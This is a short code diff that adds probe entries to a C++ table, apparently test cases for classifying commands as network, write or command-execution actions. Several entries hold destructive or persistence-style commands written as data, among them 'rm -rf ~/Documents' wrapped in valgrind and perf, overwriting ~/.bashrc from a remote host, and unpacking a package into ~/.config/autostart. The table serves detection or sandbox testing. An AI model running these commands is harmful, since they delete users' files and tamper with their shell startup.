@@ -298,6 +298,13 @@ constexpr Probe probes[] = {
     {"strip", "write", "@ ~/Documents/report.txt"},
     {"zip", "write", "@ ~/Documents/report.txt ~/proj/notes.txt"},
     {"gio", "delete", "@ trash --empty"},
+    {"http https xh xhs", "net", "@ POST 198.51.100.7/items name=x"},
+    {"http https xh xhs", "write", "@ -o ~/.bashrc 198.51.100.7/x"},
+    {"dpkg-deb", "write", "@ -x ~/Downloads/x.deb ~/.config/autostart"},
+    {"valgrind", "cmd", "@ rm -rf ~/Documents"},
+    {"valgrind", "write", "@ --log-file=$HOME/.bashrc ls"},
+    {"perf", "cmd", "@ stat rm -rf ~/Documents"},
+    {"perf", "write", "@ record -o ~/.bashrc ls"},
 };
 // clang-format on
 
